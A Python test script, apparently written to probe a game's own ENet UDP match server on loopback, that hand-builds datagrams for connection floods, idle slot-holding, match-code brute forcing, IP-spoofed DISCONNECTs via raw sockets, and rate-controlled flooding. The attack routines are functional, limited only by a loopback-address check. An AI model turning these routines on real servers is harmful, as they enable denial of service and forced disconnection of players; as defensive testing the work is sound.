#!/usr/bin/env python3
"""A stranger at a hosted match's UDP port, on loopback only: ENet's datagrams made by hand.

  attacker.py connects PORT COUNT            CONNECTs that never finish their handshake
  attacker.py idle PORT SECONDS [--from A] [--code CODE]
                                            two ENet connections that never send a join
  attacker.py guess PORT SECONDS [--keyed]  guessing the match code, a new connection a guess
  attacker.py disconnects PORT GUEST_PORT   DISCONNECTs in the guest's name (raw socket: root)
  attacker.py flood PORT SECONDS RATE       datagrams shaped like ENet's, as fast as RATE a second

Each prints one line of what it achieved. With --code, the datagrams carry the match's check, as
the game makes it (the code's key, SipHash-2-4 over the datagram), as a peer that has the code.
"""
import hashlib
import os
import random
import socket
import struct
import sys
import time

LOOPBACK = "127.0.0.1"
MAX_PEER = 0xFFF
SENT_TIME = 0x8000
ACK_FLAG = 0x80
CONNECT, VERIFY_CONNECT, DISCONNECT, ACKNOWLEDGE = 2, 3, 4, 1
# Each ENet command's size, its data's length field (offset), by command number.
SIZES = {1: 8, 2: 48, 3: 44, 4: 8, 5: 4, 6: 6, 7: 8, 8: 24, 9: 8, 10: 12, 11: 16, 12: 24}
DATA_LENGTH_AT = {6: 4, 7: 6, 8: 6, 9: 6, 12: 6}
CODE_LETTERS = "23456789ABCDEFGHJKLMNPQRSTUVWXYZ"


def only_loopback(address):
    if not address.startswith("127."):
        sys.exit(f"attacker.py sends to loopback only, not {address}")


def rotl(x, b):
    return ((x << b) | (x >> (64 - b))) & 0xFFFFFFFFFFFFFFFF


def siphash24(key, data):
    k0, k1 = struct.unpack("<QQ", key)
    v = [k0 ^ 0x736F6D6570736575, k1 ^ 0x646F72616E646F6D, k0 ^ 0x6C7967656E657261, k1 ^ 0x7465646279746573]

    def rounds(n):
        for _ in range(n):
            v[0] = (v[0] + v[1]) & 0xFFFFFFFFFFFFFFFF
            v[1] = rotl(v[1], 13) ^ v[0]
            v[0] = rotl(v[0], 32)
            v[2] = (v[2] + v[3]) & 0xFFFFFFFFFFFFFFFF
            v[3] = rotl(v[3], 16) ^ v[2]
            v[0] = (v[0] + v[3]) & 0xFFFFFFFFFFFFFFFF
            v[3] = rotl(v[3], 21) ^ v[0]
            v[2] = (v[2] + v[1]) & 0xFFFFFFFFFFFFFFFF
            v[1] = rotl(v[1], 17) ^ v[2]
            v[2] = rotl(v[2], 32)

    tail = len(data) % 8
    for i in range(0, len(data) - tail, 8):
        (m,) = struct.unpack_from("<Q", data, i)
        v[3] ^= m
        rounds(2)
        v[0] ^= m
    last = (len(data) & 0xFF) << 56
    for i, byte in enumerate(data[len(data) - tail:]):
        last |= byte << (8 * i)
    v[3] ^= last
    rounds(2)
    v[0] ^= last
    v[2] ^= 0xFF
    rounds(4)
    return struct.pack("<Q", v[0] ^ v[1] ^ v[2] ^ v[3])


def match_key(code):
    plain = code.replace("-", "").replace(" ", "").upper()
    return hashlib.blake2b(plain.encode(), digest_size=16, key=b"Brastelon match datagrams").digest()


def datagram(peer_id, session, commands, key=None, sent_time=True, check_with=b"\0\0\0\0"):
    """An ENet datagram: its header, the check when keyed (over the datagram with the check's bytes
    holding the connection's number), its commands."""
    word = peer_id | (session << 12) | (SENT_TIME if sent_time else 0)
    head = struct.pack(">H", word) + (struct.pack(">H", int(time.monotonic() * 1000) & 0xFFFF) if sent_time else b"")
    if key is None:
        return head + commands
    check = siphash24(key, head + check_with + commands)[:4]
    return head + check + commands


def connect_command(connect_id, sequence=1):
    return struct.pack(">BBH", CONNECT | ACK_FLAG, 0xFF, sequence) + struct.pack(
        ">HBBIIIIIIII", 0, 0xFF, 0xFF, 1400, 32768, 1, 0, 0, 5000, 2, 2) + connect_id + b"\0\0\0\0"


def commands_of(data, keyed):
    """The commands of a received datagram: (number, flags, channel, sequence, bytes), and the header's
    sent time."""
    (word,) = struct.unpack_from(">H", data, 0)
    at = 2
    sent = None
    if word & SENT_TIME:
        (sent,) = struct.unpack_from(">H", data, 2)
        at = 4
    if keyed:
        at += 4
    out = []
    while at + 4 <= len(data):
        number = data[at] & 0x0F
        size = SIZES.get(number)
        if not size or at + size > len(data):
            break
        length = 0
        if number in DATA_LENGTH_AT:
            (length,) = struct.unpack_from(">H", data, at + DATA_LENGTH_AT[number])
        (sequence,) = struct.unpack_from(">H", data, at + 2)
        out.append((number, data[at] & 0xF0, data[at + 1], sequence, data[at:at + size + length]))
        at += size + length
    return out, sent


class Connection:
    """One ENet connection, kept by acknowledging what the host sends reliably."""

    def __init__(self, port, source="127.0.0.1", key=None):
        self.port, self.key = port, key
        self.sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        self.sock.bind((source, 0))
        self.sock.setblocking(False)
        self.connect_id = os.urandom(4)
        self.peer = None  # the host's number for it, and the session, once verified
        self.session = 0
        self.sequence = 1
        self.sock.sendto(datagram(MAX_PEER, 0, connect_command(self.connect_id), key), (LOOPBACK, port))

    def send(self, commands, sent_time=True):
        self.sock.sendto(datagram(self.peer, self.session, commands, self.key, sent_time, self.connect_id),
                         (LOOPBACK, self.port))

    def service(self):
        """Answers what came; returns the commands received."""
        got = []
        while True:
            try:
                data = self.sock.recv(4096)
            except BlockingIOError:
                return got
            commands, sent = commands_of(data, self.key is not None)
            acks = b""
            for number, flags, channel, sequence, body in commands:
                if number == VERIFY_CONNECT and self.peer is None:
                    (self.peer,) = struct.unpack_from(">H", body, 4)
                    self.session = body[7] & 3
                if flags & ACK_FLAG and sent is not None:
                    acks += struct.pack(">BBHHH", ACKNOWLEDGE, channel, sequence, sequence, sent)
                got.append((number, body))
            if acks and self.peer is not None:
                self.send(acks, sent_time=False)

    def send_join(self, version, code_mark):
        """A join on channel 0, reliably (the old six-digit code as the mark)."""
        message = bytes([2, len(version)]) + version.encode() + struct.pack("<I", code_mark)
        self.sequence += 1
        self.send(struct.pack(">BBHH", 6 | ACK_FLAG, 0, self.sequence - 1, len(message)) + message)


def idle(port, seconds, source, code):
    key = match_key(code) if code else None
    connections = [Connection(port, source, key) for _ in range(2)]
    end = time.monotonic() + seconds
    answers_by = time.monotonic() + 0.5  # on loopback a host answers within milliseconds
    while time.monotonic() < answers_by and not all(c.peer is not None for c in connections):
        for c in connections:
            c.service()
        time.sleep(0.005)
    print("idle: started", flush=True)
    while time.monotonic() < end:
        for c in connections:
            c.service()
        time.sleep(0.01)
    print(f"idle: {sum(c.peer is not None for c in connections)} of 2 connections answered")


def connects(port, count):
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setblocking(False)
    for _ in range(count):
        # As the game sent them before it checked its datagrams (52 bytes), and with a check of chance.
        plain = datagram(MAX_PEER, 0, connect_command(os.urandom(4)))
        sock.sendto(plain, (LOOPBACK, port))
        sock.sendto(plain[:4] + os.urandom(4) + plain[4:], (LOOPBACK, port))
    answers = 0
    end = time.monotonic() + 1
    while time.monotonic() < end:
        try:
            sock.recv(4096)
            answers += 1
        except BlockingIOError:
            time.sleep(0.01)
    print(f"connects: {count} and {count} with a check of chance sent, {answers} answered")


def guess(port, seconds, keyed, version):
    guesses = answered = 0
    end = time.monotonic() + seconds
    if keyed:
        # Each guess a CONNECT with the check its code would give, as fast as they can be made: only
        # the right code is answered.
        sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        sock.setblocking(False)
        while time.monotonic() < end:
            code = "".join(random.choice(CODE_LETTERS) for _ in range(9))
            sock.sendto(datagram(MAX_PEER, 0, connect_command(os.urandom(4)), match_key(code)), (LOOPBACK, port))
            if guesses % 100 == 0:  # and now and then without a check, as a host that checks none answers
                sock.sendto(datagram(MAX_PEER, 0, connect_command(os.urandom(4))), (LOOPBACK, port))
            guesses += 1
            try:
                sock.recv(4096)
                answered += 1
            except BlockingIOError:
                pass
        print(f"guess: {guesses} guesses in {seconds} s ({guesses / seconds:.0f} a second), {answered} answered")
        return
    while time.monotonic() < end:
        code = "".join(random.choice(CODE_LETTERS) for _ in range(9))
        c = Connection(port, key=match_key(code) if keyed else None)
        guesses += 1
        until = time.monotonic() + 0.25
        joined = False
        while time.monotonic() < until:
            got = c.service()
            if c.peer is not None and not joined:
                answered += 1
                c.send_join(version, random.randrange(1000000))
                joined = True
            if any(number == DISCONNECT for number, _ in got):
                break
            time.sleep(0.002)
        c.sock.close()
    print(f"guess: {guesses} guesses in {seconds} s ({guesses / seconds:.0f} a second), {answered} answered")


def disconnects(port, guest_port):
    try:
        raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    except PermissionError:
        print("disconnects: no raw socket (not root)")
        sys.exit(77)
    sent = 0
    for peer in range(2):
        for session in range(4):
            payload = datagram(peer, session, struct.pack(">BBHI", DISCONNECT, 0xFF, 0, 0), sent_time=False)
            udp = struct.pack(">HHHH", guest_port, port, 8 + len(payload), 0) + payload
            ip = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), random.randrange(65536), 0, 64, socket.IPPROTO_UDP,
                             0, socket.inet_aton(LOOPBACK), socket.inet_aton(LOOPBACK))
            raw.sendto(ip + udp, (LOOPBACK, 0))
            sent += 1
    print(f"disconnects: {sent} sent as 127.0.0.1:{guest_port}")


def flood(port, seconds, rate):
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setblocking(False)
    shapes = [datagram(p, s, struct.pack(">BBHHH", 7, 0, 1, 1, 4) + os.urandom(4)) for p in range(4) for s in range(4)]
    shapes += [datagram(MAX_PEER, 0, connect_command(os.urandom(4))) for _ in range(16)]
    start = time.monotonic()
    sent = dropped = 0
    while True:
        now = time.monotonic()
        if now - start >= seconds:
            break
        due = int((now - start) * rate)
        while sent + dropped < due:
            try:
                sock.sendto(shapes[(sent + dropped) % len(shapes)], (LOOPBACK, port))
                sent += 1
            except BlockingIOError:
                dropped += 1
    print(f"flood: {sent / (time.monotonic() - start):.0f} datagrams a second for {seconds} s")


def main():
    args = sys.argv[1:]
    what, port = args[0], int(args[1])

    def option(name, default=None):
        return args[args.index(name) + 1] if name in args else default

    only_loopback(option("--from", LOOPBACK))
    if what == "connects":
        connects(port, int(args[2]))
    elif what == "idle":
        idle(port, float(args[2]), option("--from", LOOPBACK), option("--code"))
    elif what == "guess":
        guess(port, float(args[2]), "--keyed" in args, option("--version", "0"))
    elif what == "disconnects":
        disconnects(port, int(args[2]))
    elif what == "flood":
        flood(port, float(args[2]), float(args[3]))
    else:
        sys.exit(__doc__)
    sys.stdout.flush()


if __name__ == "__main__":
    main()
